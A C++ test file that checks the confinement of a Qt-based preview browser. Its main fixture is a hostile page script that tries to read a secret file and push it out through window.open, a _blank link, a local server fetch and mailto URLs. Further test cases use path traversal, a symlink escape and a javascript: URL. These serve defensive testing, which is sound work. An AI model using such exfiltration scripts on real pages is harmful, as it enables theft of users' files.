/*
 * Runs three tests of the preview browser's confinement. The first loads a hostile page script
 * through BrowserClient and the LumoBrowser program. The second checks BrowserPage's load rules
 * directly. The third sends a real click and Enter to an info page's web link inside an in-process
 * BrowserHost. The ConfinedPage fixture puts a shell script named xdg-open first on PATH that logs
 * its arguments, clears BROWSER and DEFAULT_BROWSER, and starts a LocalHttpServer, so any attempt
 * to open something lands in the log and any network request lands in the server's request list.
 */
#include "preview/client/BrowserChannel.h"
#include "preview/client/BrowserClient.h"
#include "preview/browser/BrowserHost.h"
#include "preview/browser/BrowserPage.h"
#include "LocalHttpServer.h"
#include "services/ProgramIdentity.h"
#include "TestPaths.h"
#include "services/cInfo.h"
#include "preview/browser/cwBrowser.h"
#include "preview/browser/fBrowser.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QUrl>
#include <QWebEnginePage>
#include <QWebEngineView>
#include <gtest/gtest.h>

#include <sys/socket.h>

namespace lumo {

// A page is a colleague's document: whatever its script tries, it reads no
// file outside its folder and sends nothing out; only the user's click on a
// link to the web reaches the system's browser. The system's browser is a
// stand-in first on PATH that writes down what it was given.
namespace {

// Timeout in milliseconds for a page load and for each answer awaited from the page or the
// browser.
constexpr int PageTimeoutMs = 60000;
// Written into a file outside the page's folder; finding this text in the page title means some
// script read of that file succeeded.
const QString Secret = QStringLiteral("GEHEIM-4711");

// True only when the file opened and every byte was written; a short write counts as failure.
bool writeFile(const QString &path, const QByteArray &content)
{
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(content) == content.size();
}

class ConfinedPage : public ::testing::Test
{
protected:
    void SetUp() override
    {
        // page holds the page and its picture, elsewhere the file the page must not reach, and
        // standIn the fake xdg-open and its log.
        ASSERT_TRUE(page.isValid() && elsewhere.isValid() && standIn.isValid());
        log = standIn.filePath(QStringLiteral("geoeffnet.txt"));
        const QString opener = standIn.filePath(QStringLiteral("xdg-open"));
        // The script appends all its arguments as one line to the log, so each start adds exactly
        // one entry that opened() returns; the log path is single-quoted inside the script.
        ASSERT_TRUE(writeFile(opener, QStringLiteral("#!/bin/sh\necho \"$@\" >> '%1'\n").arg(log).toUtf8()));
        // Owner read, write and execute; without the execute bit the PATH lookup would skip the
        // script.
        ASSERT_TRUE(QFile::setPermissions(opener, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
        oldPath = qgetenv("PATH");
        // Putting the folder in front makes this xdg-open the one found before any installed one.
        qputenv("PATH", QFile::encodeName(standIn.path()) + ':' + oldPath);
        // Unset so that no browser named in these variables is started instead of xdg-open; the
        // old values are kept for TearDown.
        for (const char *name : {"BROWSER", "DEFAULT_BROWSER"}) {
            saved.append({name, qgetenv(name)});
            qunsetenv(name);
        }
        // The server answers with status 200 and body ok, so a request from the page that got
        // through would report ok instead of fehler.
        ASSERT_TRUE(server.Start());
        server.SetAnswer(200, "ok");
    }
    void TearDown() override
    {
        // Restores PATH; only browser variables that had a non-empty value are put back, so ones
        // that were unset stay unset.
        qputenv("PATH", oldPath);
        for (const auto &[name, value] : std::as_const(saved))
            if (!value.isEmpty())
                qputenv(name, value);
    }

    // What the stand-in was given, one line per start.
    QStringList opened() const
    {
        // A missing log means the opener never ran, giving an empty list; empty parts are dropped
        // so the trailing newline adds no entry.
        QFile file(log);
        if (!file.open(QIODevice::ReadOnly))
            return {};
        return QString::fromUtf8(file.readAll()).split(u'\n', Qt::SkipEmptyParts);
    }

    QTemporaryDir page;
    QTemporaryDir elsewhere;
    QTemporaryDir standIn;
    // Path of the file the fake xdg-open appends to; it does not exist until the first start.
    QString log;
    QByteArray oldPath;
    QList<QPair<const char *, QByteArray>> saved;
    LocalHttpServer server;
};

TEST_F(ConfinedPage, AScriptReadsNoFileAndOpensNothing)
{
    // The secret lies in a separate temporary folder, outside the page's folder.
    const QString secretFile = elsewhere.filePath(QStringLiteral("secret.txt"));
    ASSERT_TRUE(writeFile(secretFile, Secret.toUtf8()));
    // A 4x4 picture in the page's own folder: the one load the script is expected to complete,
    // reported as bild=ok.
    QImage picture(4, 4, QImage::Format_RGB32);
    picture.fill(Qt::red);
    ASSERT_TRUE(picture.save(page.filePath(QStringLiteral("bild.png"))));
    // Base address of the local server; the script appends abruf and bild.png to it, so a request
    // reaching the server would appear in Requests().
    const QString web = server.BaseAddress();
    // Six loads each call report once: XHR and fetch of the secret file, a fetch from the server,
    // and pictures from the own folder, the secret file and the server. When pending reaches zero,
    // leak tries every way out with the collected results, 30 rounds of window.open, a scripted
    // click on a target=_blank link and a mailto navigation. After 300 ms it writes them into the
    // title. %1 becomes the secret's file URL, %2 the server address.
    const QString script = QStringLiteral(R"(
var results = [], pending = 6;
function report(name, text) {
    results.push(name + '=' + text);
    if (--pending == 0) leak(results.join(' '));
}
function leak(found) {
    for (var i = 0; i < 30; ++i) {
        window.open('%2?' + encodeURIComponent(found));
        window.open('mailto:lehrer@example.org?body=' + encodeURIComponent(found));
        window.open('%1');
    }
    var link = document.getElementById('weg');
    link.href = '%2?klick=' + encodeURIComponent(found);
    link.click();
    location.href = 'mailto:lehrer@example.org?body=' + encodeURIComponent(found);
    setTimeout(function () { document.title = 'fertig ' + found; }, 300);
}
var request = new XMLHttpRequest();
try {
    request.open('GET', '%1');
    request.onload = function () { report('xhr', request.responseText); };
    request.onerror = function () { report('xhr', 'fehler'); };
    request.send();
} catch (e) { report('xhr', 'fehler'); }
fetch('%1').then(function (r) { return r.text(); })
    .then(function (t) { report('fetch', t); }, function () { report('fetch', 'fehler'); });
fetch('%2abruf').then(function (r) { return r.text(); })
    .then(function (t) { report('web', t); }, function () { report('web', 'fehler'); });
function picture(name, address) {
    var image = new Image();
    image.onload = function () { report(name, 'ok'); };
    image.onerror = function () { report(name, 'fehler'); };
    image.src = address;
}
picture('bild', 'bild.png');
picture('fremdbild', '%1');
picture('webbild', '%2bild.png');
)")
                               .arg(QUrl::fromLocalFile(secretFile).toString(), web);
    const QString pagePath = page.filePath(QStringLiteral("lumocalc_prev.html"));
    ASSERT_TRUE(writeFile(pagePath, QStringLiteral("<!doctype html><html><head><title>Aufgabe</title></head><body>"
                                                   "<a id=weg target=_blank>weg</a><script>%1</script></body></html>")
                                        .arg(script)
                                        .toUtf8()));

    // BrowserClient starts the program named in this variable, here the build's LumoBrowser.
    qputenv("LUMO_BROWSER_PROGRAM", LUMO_TEST_BIN_DIR "LumoBrowser");
    BrowserClient client;
    QSignalSpy loaded(&client, &BrowserClient::LoadFinished);
    // LoadFinished comes when the page has loaded, before the script's results are in; the title
    // is then polled through State until leak has set it to start with fertig.
    client.Show(QUrl::fromLocalFile(pagePath).toString(), QStringLiteral("LumoCalc - Aufgabe"));
    ASSERT_TRUE(loaded.wait(PageTimeoutMs));
    QString title;
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            const auto state = client.State();
            title = state ? state->pageTitle : QString();
            return title.startsWith(u"fertig");
        },
        PageTimeoutMs))
        << qPrintable(title);
    // Whatever the page asked the system for has had its time to arrive.
    QTest::qWait(1000);

    // The secret in the title would mean an XHR or fetch of the file returned its content.
    EXPECT_FALSE(title.contains(Secret)) << qPrintable(title);
    // Every load except the picture beside the page must fail; for example a fetch that reached
    // the server would report web=ok.
    for (const char *result : {"xhr=fehler", "fetch=fehler", "web=fehler", "bild=ok", "fremdbild=fehler", "webbild=fehler"})
        EXPECT_TRUE(title.contains(QLatin1String(result))) << result << " in " << qPrintable(title);
    // No window.open, link click or mailto navigation reached the system's opener.
    EXPECT_TRUE(opened().isEmpty()) << qPrintable(opened().join(u'\n'));
    // Not even the refused fetch or picture produced a request at the server.
    EXPECT_TRUE(server.Requests().isEmpty()) << server.Requests().join('\n').toStdString();
    const auto state = client.State();
    ASSERT_TRUE(state);
    // The 90 window.open calls and the _blank link opened no second window, and the mailto
    // navigation left the page on its own file.
    EXPECT_EQ(state->windows, 1);
    EXPECT_EQ(state->address, QUrl::fromLocalFile(pagePath));
}

// Checks BrowserPage::MayLoad without the engine: each case gives the answer with only the shown
// page's folder allowed and with page.path() given as the wider folder.
TEST_F(ConfinedPage, APageReadsItsFolderAndBelowOnly)
{
    // page/hilfe/seite.html beside page/hilfe/bilder/, below page/lumo.css;
    // a link in the folder that leads to the secret.
    ASSERT_TRUE(QDir(page.path()).mkpath(QStringLiteral("hilfe/bilder")));
    const QString secretFile = elsewhere.filePath(QStringLiteral("secret.txt"));
    ASSERT_TRUE(writeFile(secretFile, Secret.toUtf8()));
    // A symbolic link inside hilfe pointing at the secret; the Verweis hinaus case expects it
    // refused though its path lies in the folder.
    ASSERT_TRUE(QFile::link(secretFile, page.filePath(QStringLiteral("hilfe/verweis.txt"))));
    const QUrl shown = QUrl::fromLocalFile(page.filePath(QStringLiteral("hilfe/seite.html")));
    // File URL of a path inside the page folder.
    const auto file = [&](const QString &path) { return QUrl::fromLocalFile(page.filePath(path)); };
    using Use = SealedPage::Use;
    // bild.png is allowed only as a picture, never as data, script or style. The only case whose
    // two columns differ is lumo.css, one folder above hilfe, allowed only when page.path() is
    // given. The mit .. case climbs from seite.html past hilfe and page into the folder holding
    // both temporary folders, then into elsewhere to the secret.
    const struct
    {
        const char *name;
        QUrl address;
        Use use;
        bool alone;     // the page's folder alone
        bool withWider; // the folder above given
    } cases[] = {
        {"die Seite", shown, Use::Page, true, true},
        {"die Seite gelesen", shown, Use::Data, true, true},
        {"Seite daneben", file(QStringLiteral("hilfe/andere.html")), Use::Page, true, true},
        {"Bild daneben", file(QStringLiteral("hilfe/bild.png")), Use::Picture, true, true},
        {"Bild gelesen", file(QStringLiteral("hilfe/bild.png")), Use::Data, false, false},
        {"Bild als Skript", file(QStringLiteral("hilfe/bild.png")), Use::Script, false, false},
        {"Bild als Stil", file(QStringLiteral("hilfe/bild.png")), Use::StyleSheet, false, false},
        {"Skript darunter", file(QStringLiteral("hilfe/bilder/a.js")), Use::Script, true, true},
        {"Stil darüber", file(QStringLiteral("lumo.css")), Use::StyleSheet, false, true},
        {"mit ..", QUrl(shown.toString() + QStringLiteral("/../../../") + QFileInfo(elsewhere.path()).fileName()
                        + QStringLiteral("/secret.txt")),
         Use::Picture, false, false},
        {"Verweis hinaus", file(QStringLiteral("hilfe/verweis.txt")), Use::Picture, false, false},
        {"anderswo", QUrl::fromLocalFile(secretFile), Use::Page, false, false},
        {"Datei eines Rechners", QUrl(QStringLiteral("file://rechner") + shown.path()), Use::Picture, false, false},
        {"Netz", QUrl(QStringLiteral("http://127.0.0.1/bild.png")), Use::Picture, false, false},
        {"Socket", QUrl(QStringLiteral("ws://127.0.0.1/")), Use::Data, false, false},
        {"Mail", QUrl(QStringLiteral("mailto:lehrer@example.org")), Use::Page, false, false},
        {"Skript-Adresse", QUrl(QStringLiteral("javascript:alert(1)")), Use::Page, false, false},
        {"Daten", QUrl(QStringLiteral("data:text/plain,a")), Use::Data, true, true},
        {"leere Seite", QUrl(QStringLiteral("about:blank")), Use::Page, true, true},
    };
    BrowserPage confined;
    // The same BrowserPage gets Allow first with an empty wider folder, then with page.path(), the
    // folder that contains hilfe.
    for (const bool wider : {false, true}) {
        confined.Allow(shown, wider ? page.path() : QString());
        for (const auto &c : cases)
            EXPECT_EQ(confined.MayLoad(c.address, c.use), wider ? c.withWider : c.alone)
                << c.name << (wider ? " mit dem Ordner darüber" : "") << ": " << qPrintable(c.address.toString());
    }
    // A folder the page does not lie in widens nothing.
    confined.Allow(shown, elsewhere.path());
    EXPECT_FALSE(confined.MayLoad(QUrl::fromLocalFile(secretFile), Use::Picture));
    EXPECT_TRUE(confined.MayLoad(file(QStringLiteral("hilfe/bild.png")), Use::Picture));
    // A worksheet opens no page but its own.
    confined.Allow(shown, {}, SealedPage::Pages::ShownOnly);
    EXPECT_TRUE(confined.MayLoad(shown, Use::Page));
    EXPECT_FALSE(confined.MayLoad(file(QStringLiteral("hilfe/andere.html")), Use::Page));
    EXPECT_TRUE(confined.MayLoad(file(QStringLiteral("hilfe/bild.png")), Use::Picture));

    // What the engine's requests are for.
    using Info = QWebEngineUrlRequestInfo;
    // Subframes count as pages and fonts as pictures; the listed types, Unknown included, map to
    // Data, the use refused above even for bild.png.
    EXPECT_EQ(SealedPage::UseOf(Info::ResourceTypeSubFrame), Use::Page);
    EXPECT_EQ(SealedPage::UseOf(Info::ResourceTypeScript), Use::Script);
    EXPECT_EQ(SealedPage::UseOf(Info::ResourceTypeFontResource), Use::Picture);
    for (const Info::ResourceType type : {Info::ResourceTypeXhr, Info::ResourceTypeWebSocket, Info::ResourceTypeWorker,
                                          Info::ResourceTypeObject, Info::ResourceTypePing, Info::ResourceTypePrefetch,
                                          Info::ResourceTypeSubResource, Info::ResourceTypeUnknown})
        EXPECT_EQ(SealedPage::UseOf(type), Use::Data) << int(type);
}

// The host inside this process, so that a person's click can reach its page.
TEST_F(ConfinedPage, AClickOrEnterOnALinkOfTheInfoPageOpensTheSystemBrowser)
{
    // A connected pair of Unix sockets: BrowserHost serves pages on one end inside this process,
    // and BrowserChannel plays the program on the other, so real input events can reach the host's
    // window.
    int ends[2];
    ASSERT_EQ(::socketpair(AF_UNIX, SOCK_STREAM, 0, ends), 0);
    BrowserHost host(ends[0]);
    BrowserChannel program(ends[1]);
    const QString infoPath = page.filePath(QStringLiteral("lumocode_info.html"));
    // The info page is built by cInfo for a program identity and written into the page folder so
    // it loads as a local file.
    ASSERT_TRUE(writeFile(infoPath, cInfo(ProgramIdentity::Of(QStringLiteral("LumoCode"), QStringLiteral("/opt/lumo")))
                                        .ToHtml()
                                        .toUtf8()));
    QSignalSpy received(&program, &BrowserChannel::Received);
    program.Send(QStringLiteral("Show"), {{QStringLiteral("address"), QUrl::fromLocalFile(infoPath).toString()},
                                          {QStringLiteral("title"), QStringLiteral("LumoCode - Info")}});
    // Waits until the last message from the host is Loaded, the answer to Show.
    ASSERT_TRUE(QTest::qWaitFor(
        [&] { return !received.isEmpty() && received.last().at(0).toString() == u"Loaded"; }, PageTimeoutMs));
    // The window must be exposed before mouse events land on it.
    ASSERT_TRUE(QTest::qWaitForWindowExposed(host.Window()));
    auto *view = host.Window()->Browser()->findChild<QWebEngineView *>();
    ASSERT_NE(view, nullptr);

    // The first link to the web, where it lies in the window.
    QVariant found;
    // Finds the first anchor whose href starts with http, scrolls it into view and returns its
    // href and the rounded centre of its box in view coordinates; for example a box at left 100
    // with width 40 gives x 120.
    view->page()->runJavaScript(
        QStringLiteral("(function () { var a = document.querySelector('a[href^=\"http\"]');"
                       " a.scrollIntoView(); var r = a.getBoundingClientRect();"
                       " return [a.href, Math.round(r.left + r.width / 2), Math.round(r.top + r.height / 2)]; })()"),
        [&](const QVariant &result) { found = result; });
    // runJavaScript answers through the callback later, so the result is polled.
    ASSERT_TRUE(QTest::qWaitFor([&] { return found.isValid(); }, PageTimeoutMs));
    const QVariantList link = found.toList();
    ASSERT_EQ(link.size(), 3);
    const QString address = link.at(0).toString();
    const QPoint where(link.at(1).toInt(), link.at(2).toInt());
    // Loading the info page alone must not start the opener.
    EXPECT_TRUE(opened().isEmpty()) << "before the click: " << qPrintable(opened().join(u'\n'));

    // Input goes to the view's focus proxy when there is one, otherwise to the view itself.
    QWidget *surface = view->focusProxy() ? view->focusProxy() : view;
    QTest::mouseClick(surface, Qt::LeftButton, {}, where);
    // The click starts the opener once with exactly the link's address, and the browser stays on
    // the info file instead of following the link.
    EXPECT_TRUE(QTest::qWaitFor([&] { return !opened().isEmpty(); }, 15000));
    EXPECT_EQ(opened().join(u'\n').toStdString(), address.toStdString());
    EXPECT_EQ(host.Window()->Browser()->CurrentAddress(), QUrl::fromLocalFile(infoPath));

    // By keyboard: the last link to the web, reached and followed with Enter.
    QVariant last;
    // Focuses the last web link and returns its href, so that Enter follows that link.
    view->page()->runJavaScript(QStringLiteral("(function () { var all = document.querySelectorAll('a[href^=\"http\"]');"
                                               " var a = all[all.length - 1]; a.focus(); return a.href; })()"),
                                [&](const QVariant &result) { last = result; });
    ASSERT_TRUE(QTest::qWaitFor([&] { return last.isValid(); }, PageTimeoutMs));
    QTest::keyClick(surface, Qt::Key_Return);
    // A second log line appears; opened().value(1) is that line and must equal the focused link's
    // address.
    EXPECT_TRUE(QTest::qWaitFor([&] { return opened().size() == 2; }, 15000));
    EXPECT_EQ(opened().value(1).toStdString(), last.toString().toStdString());
}

}

} // namespace lumo
